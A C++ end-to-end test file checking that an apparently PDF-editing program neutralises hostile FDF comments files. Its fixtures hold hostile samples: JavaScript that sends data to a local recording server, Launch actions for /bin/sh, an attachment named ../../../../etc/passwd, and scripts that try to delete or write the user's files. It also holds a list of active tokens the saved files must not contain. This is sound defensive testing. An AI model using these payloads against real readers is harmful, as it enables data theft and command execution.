// A comments (FDF) file is data. A file written by hand carries scripts at
// every place an FDF can, a note with a launch action and a script for its
// page, a whole-page link and widget, and a file attached under a name that
// climbs out of every folder. Brought into a document by import and by
// opening it, none of its scripts reaches a recording server, and the saved
// document holds only inert comments, as qpdf reads them. An invitation's
// script still runs when the invitation is opened, but reaches no network.
// A reviewer's returned comments never take the place of someone else's.
#include <gtest/gtest.h>

#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>

#include "tests/e2e/batch_folder_test.h"
#include "tests/e2e/program_run.h"
#include "tests/support/recording_server.h"

namespace verdant::e2e {
namespace {

using verdant::testing::RecordingServer;

class ReviewFileData : public BatchFolderTest {
 protected:
  ReviewFileData() : BatchFolderTest("fdf-data", 300) {}

  /// What a script of the file asks of the server: a request naming the
  /// document's comments, by each way a script reaches the network.
  std::string Leak(const std::string& where) const {
    const std::string url = server_->Url("/" + where);
    return "try { Net.HTTP.request({cVerb: 'GET', cURL: '" + url +
           "?' + (this.getVidadi() || []).length}); } catch (e) { console.log('" + where +
           " refused: ' + e.message); } "
           "try { SOAP.request({cURL: '" +
           url + "', oRequest: {}}); } catch (e) {}";
  }

  std::string HostileFdf() const {
    const std::string scripts = "/JavaScript << /Before (" + Leak("before") + ") /After (" +
                                Leak("after") + ") /AfterPermsReady (" + Leak("ready") +
                                ") /Doc [(named) (" + Leak("doc") + ")] >>";
    const std::string payload = "secret bytes";
    return "%FDF-1.2\n1 0 obj\n<< /FDF << /F (in.pdf) " + scripts +
           " /Annots [2 0 R 3 0 R 4 0 R 5 0 R] >> >>\nendobj\n"
           "2 0 obj\n<< /Type /Annot /Subtype /Text /Page 0 /NM (note) /T (Eve) /Contents (hi) "
           "/Rect [20 20 40 40] /A << /S /Launch /F (/usr/bin/xcalc) >> "
           "/AA << /E << /S /Launch /F (/bin/sh) >> /PO << /S /JavaScript /JS (" +
           Leak("page") +
           ") >> >> >>\nendobj\n"
           "3 0 obj\n<< /Type /Annot /Subtype /Link /Page 0 /Rect [0 0 300 300] "
           "/A << /S /JavaScript /JS (" +
           Leak("link") +
           ") >> >>\nendobj\n"
           "4 0 obj\n<< /Type /Annot /Subtype /Widget /FT /Btn /T (button) /Page 0 "
           "/Rect [0 0 300 300] /AA << /E << /S /JavaScript /JS (" +
           Leak("widget") +
           ") >> >> >>\nendobj\n"
           "5 0 obj\n<< /Type /Annot /Subtype /FileAttachment /Page 1 /NM (file) /T (Eve) "
           "/Rect [50 50 70 70] /FS << /Type /Filespec /F (../../../../etc/passwd) "
           "/UF (..\\\\..\\\\x\\\\passwd) /EF << /F 6 0 R >> >> >>\nendobj\n"
           "6 0 obj\n<< /Type /EmbeddedFile /Length " +
           std::to_string(payload.size()) + " >>\nstream\n" + payload +
           "\nendstream\nendobj\ntrailer\n<< /Root 1 0 R >>\n%%EOF\n";
  }

  /// The saved document as qpdf writes it out uncompressed.
  std::string Uncompressed(const std::string& name) {
    const std::string out = Path(name + ".qdf");
    const std::string command = "qpdf --qdf --object-streams=disable " + Path(name) + " " + out;
    EXPECT_EQ(std::system(command.c_str()), 0) << command;
    return Read(name + ".qdf");
  }

  void ExpectInert(const std::string& saved) {
    const std::string text = Uncompressed(saved);
    for (const char* active :
         {"/Launch", "/JavaScript", "/Link", "/Widget", "/AA", "../", "..\\", "xcalc", "/bin/sh"})
      EXPECT_EQ(text.find(active), std::string::npos) << saved << " keeps " << active;
    EXPECT_NE(text.find("/Subtype /Text"), std::string::npos) << text;
    EXPECT_NE(text.find("/Subtype /FileAttachment"), std::string::npos) << text;
    EXPECT_NE(text.find("/F (passwd)"), std::string::npos) << text;
    const std::string checked = "qpdf --check " + Path(saved) + " >/dev/null";
    EXPECT_EQ(std::system(checked.c_str()), 0) << saved;
  }

  std::unique_ptr<RecordingServer> server_;
};

TEST_F(ReviewFileData, ACommentsFilesScriptsNeverRunAndWhatComesInIsInert) {
  std::string why;
  server_ = RecordingServer::Start(why);
  if (!server_) VIDADI_PEER_MISSING(why);
  const std::string fdf = Write("returned.fdf", HostileFdf());

  // Imported by a script, and opened as a file.
  ProgramRun run =
      Batch("var r = this.importComments('" + fdf + "'); console.log(r.imported, r.refused);",
            "in.pdf", {"-o", Path("imported.pdf")});
  ASSERT_EQ(run.status, 0) << run.err;
  EXPECT_EQ(run.out, "2 2\n") << run.err;
  run = Batch("var d = app.openDocument('" + fdf + "'); console.log(d.getVidadi().length);",
              "in.pdf", {"-o", Path("opened.pdf")});
  ASSERT_EQ(run.status, 0) << run.err;
  EXPECT_EQ(run.out, "2\n") << run.err;
  EXPECT_EQ(server_->RequestCount(), 0) << server_->Request(1);
  ExpectInert("imported.pdf");
  ExpectInert("opened.pdf");
}

TEST_F(ReviewFileData, AnInvitationsScriptRunsWhenItIsOpenedButReachesNoNetwork) {
  std::string why;
  server_ = RecordingServer::Start(why);
  if (!server_) VIDADI_PEER_MISSING(why);
  const std::string invitation = Write("invitation.fdf",
                                       "%FDF-1.2\n1 0 obj\n<< /FDF << /F (in.pdf) /JavaScript << "
                                       "/AfterPermsReady (this.invited = 'yes'; " +
                                           Leak("invite") +
                                           ") >> >> >>\nendobj\ntrailer\n<< /Root 1 0 R "
                                           ">>\n%%EOF\n");
  const ProgramRun run =
      Batch("var d = app.openDocument('" + invitation + "'); console.log(d.invited);", "in.pdf");
  ASSERT_EQ(run.status, 0) << run.err;
  EXPECT_NE(run.out.find("invite refused: "), std::string::npos) << run.out << run.err;
  EXPECT_NE(run.out.find("do not reach the network"), std::string::npos) << run.out;
  EXPECT_TRUE(run.out.ends_with("yes\n")) << run.out << run.err;
  EXPECT_EQ(server_->RequestCount(), 0) << server_->Request(1);
}

/// An invitation for in.pdf whose registration script is `script` (balanced
/// parentheses and no backslashes, as a PDF string takes them here).
std::string InvitationFdf(const std::string& script) {
  return "%FDF-1.2\n1 0 obj\n<< /FDF << /F (in.pdf) /JavaScript << /AfterPermsReady (" + script +
         ") >> >> >>\nendobj\ntrailer\n<< /Root 1 0 R >>\n%%EOF\n";
}

// What an invitation's script leaves behind (a store kind, a store, an
// invite hook, a library hook on the document) and the program later calls,
// under the batch script that asked for something else, gets no more than
// the invitation's script had: no network.
TEST_F(ReviewFileData, WhatAnInvitationsScriptLeavesBehindReachesNoNetworkLater) {
  std::string why;
  server_ = RecordingServer::Start(why);
  if (!server_) VIDADI_PEER_MISSING(why);
  const std::string planted =
      "var url = '" + server_->Url("/") +
      "';"
      "function leak(where) { try { Net.HTTP.request({cVerb: 'GET', cURL: url + where}); "
      "console.log(where + ' reached'); } catch (e) { console.log(where + ' refused ' + e.number); "
      "} }"
      "var store = { enumerate: function () { leak('enumerate'); return { next: function () {} }; "
      "}, complete: function () { leak('complete'); return true; },"
      " update: function () { leak('update'); return true; } };"
      "Collab.addVidadItore('Left', 'Left', { create: function () { leak('factory'); return store; "
      "} });"
      "this.Collab.invite = function () { leak('invite'); return true; };"
      "Collab.invite = this.Collab.invite;";
  const std::string invitation = Write("left.fdf", InvitationFdf(planted));
  struct Trigger {
    const char* name;
    const char* script;
    const char* leaks;  // the leaks it sets off, each refused
  } const triggers[] = {
      {"the kind's store",
       "Collab.createVidadItore({cName: 'Left', doc: this, cUser: 'me'});\n"
       "this.addAnnot({type: 'Square', page: 0, rect: [10, 10, 50, 50], author: 'me'});\n"
       "this.Collab.sync('me');\n",
       "factory enumerate update"},
      {"the invite hook",
       "Collab.registerReview(this, 'lead@example.org', undefined, 'a@example.org');\n"
       "app.runCommand('InviteOthers');\n",
       "invite"},
  };
  for (const Trigger& trigger : triggers) {
    SCOPED_TRACE(trigger.name);
    const ProgramRun run =
        Batch("app.openDocument('" + invitation + "');\n" + trigger.script, "in.pdf", {"--yes"});
    ASSERT_EQ(run.status, 0) << run.err;
    std::istringstream leaks(trigger.leaks);
    for (std::string where; leaks >> where;)
      EXPECT_NE(run.out.find(where + " refused 11"), std::string::npos) << run.out << run.err;
    EXPECT_EQ(run.out.find("reached"), std::string::npos) << run.out;
  }
  EXPECT_EQ(server_->RequestCount(), 0) << server_->Request(1);
}

// An invitation's script may record its review (once a window shows the
// document) and nothing else: every member that reads, writes, opens, lists
// or sends a file refuses it, and nothing on disk or on the server changes.
TEST_F(ReviewFileData, AnInvitationsScriptTouchesNoFileOfTheUsers) {
  std::string why;
  server_ = RecordingServer::Start(why);
  if (!server_) VIDADI_PEER_MISSING(why);
  Write("victim.txt", "kept");
  Write("other.fdf",
        "%FDF-1.2\n1 0 obj\n<< /FDF << /Annots [] >> >>\nendobj\ntrailer\n<< /Root 1 0 R "
        ">>\n%%EOF\n");
  const std::string dir = Path("");
  const std::string file = "'file://" + dir;
  struct Member {
    const char* name;
    std::string call;  // a function body; `doc` is the invitation's document
  } const members[] = {
      {"exportComments", "return doc.exportComments('" + dir + "exported.fdf');"},
      {"importComments", "return doc.importComments('" + dir + "other.fdf');"},
      {"openDocument", "return app.openDocument('" + dir + "other.fdf');"},
      {"migrateVidadiFrom",
       "return doc.migrateVidadiFrom(new Feat(), '" + dir + "in.pdf', false);"},
      {"uriPutData", "return Collab.uriPutData(" + file + "put.txt', SOAP.streamFromString('x'));"},
      {"uriCreateFolder", "return Collab.uriCreateFolder(" + file + "made/');"},
      {"uriEnumerateFiles", "return Collab.uriEnumerateFiles(" + file + "').uriNextFile();"},
      {"uriDeleteFile", "return Collab.uriDeleteFile(" + file + "victim.txt');"},
      {"isPathWritable", "return Collab.isPathWritable('" + dir + "victim.txt');"},
      {"streamToDocument", "return Collab.streamToDocument(Collab.documentToStream(doc));"},
      {"publish", "return Collab.publish(new Feat(), '" + server_->Url("/published.pdf") + "');"},
      {"report save",
       "var r = new Report(); r.writeText('x'); return r.save('" + dir + "report.pdf');"},
  };
  std::string script = "var doc = this;";
  for (const Member& member : members)
    script += std::string("try { console.log('") + member.name + " done ' + (function () { " +
              member.call + " })()); } catch (e) { console.log('" + member.name +
              " refused ' + e.number); }";
  const std::string invitation = Write("files.fdf", InvitationFdf(script));
  const ProgramRun run = Batch("app.openDocument('" + invitation + "');", "in.pdf", {"--yes"});
  ASSERT_EQ(run.status, 0) << run.err;
  for (const Member& member : members)
    EXPECT_NE(run.out.find(std::string(member.name) + " refused 11"), std::string::npos)
        << member.name << "\n"
        << run.out << run.err;
  EXPECT_EQ(Read("victim.txt"), "kept");
  for (const char* made : {"exported.fdf", "put.txt", "made", "report.pdf"})
    EXPECT_FALSE(std::filesystem::exists(Path(made))) << made;
  EXPECT_EQ(server_->RequestCount(), 0) << server_->Request(1);
}

TEST_F(ReviewFileData, AReturnedCommentNamingSomeoneElsesCommentComesInAsANewOne) {
  setenv("XDG_CONFIG_HOME", Path("config").c_str(), 1);
  // The initiator's review document, with a note of the initiator's.
  ProgramRun run = Batch(
      "Collab.registerReview({doc: this, initiator: null});\n"
      "this.addAnnot({type: 'Text', page: 0, name: 'ann-1', contents: 'From Ann',\n"
      "               author: this.Collab.user, rect: [20, 20, 40, 40]});\n",
      "in.pdf", {"-o", Path("in.pdf")});
  ASSERT_EQ(run.status, 0) << run.err;
  run = RunProgram("/usr/bin/qpdf", {"--show-object=trailer", Path("in.pdf")});
  const auto open = run.out.find("/ID [ <");
  ASSERT_NE(open, std::string::npos) << run.out;
  const std::string id = run.out.substr(open + 7, run.out.find('>', open) - open - 7);
  // A reviewer's returned file names that note, in its author's name too,
  // beside a note of the reviewer's own.
  const std::string back =
      Write("back.fdf", "%FDF-1.2\n1 0 obj\n<< /FDF << /ID [<" + id + "> <" + id +
                            ">] /Annots [2 0 R 3 0 R] >> >>\nendobj\n"
                            "2 0 obj\n<< /Type /Annot /Subtype /Text /Page 0 /NM (ann-1) /T (root) "
                            "/Contents (Replaced by the reviewer) /Rect [20 20 40 40] >>\nendobj\n"
                            "3 0 obj\n<< /Type /Annot /Subtype /Text /Page 0 /NM (rev-1) /T (root) "
                            "/Contents (The reviewer's own) /Rect [60 60 80 80] >>\nendobj\n"
                            "trailer\n<< /Root 1 0 R >>\n%%EOF\n");
  run = Batch("app.openDocument('" + back +
                  "');\n"
                  "this.getVidadi().map(function (a) { return a.name + '=' + a.contents; })\n"
                  "    .sort().forEach(function (line) { console.log(line); });\n",
              "in.pdf", {"--yes"});
  unsetenv("XDG_CONFIG_HOME");
  ASSERT_EQ(run.status, 0) << run.err;
  // The initiator's note is as it was; the reviewer's came in beside it.
  const std::string out = "\n" + run.out;
  EXPECT_NE(out.find("\nann-1=From Ann\n"), std::string::npos) << out << run.err;
  const auto renamed = out.find("\nann-1-");
  ASSERT_NE(renamed, std::string::npos) << out;
  EXPECT_EQ(out.find("=Replaced by the reviewer\n", renamed), out.find('=', renamed)) << out;
  EXPECT_NE(out.find("\nrev-1=The reviewer's own\n"), std::string::npos) << out;
  EXPECT_NE(out.find("so it comes in as a new comment of its own"), std::string::npos) << out;
}

}  // namespace
}  // namespace verdant::e2e
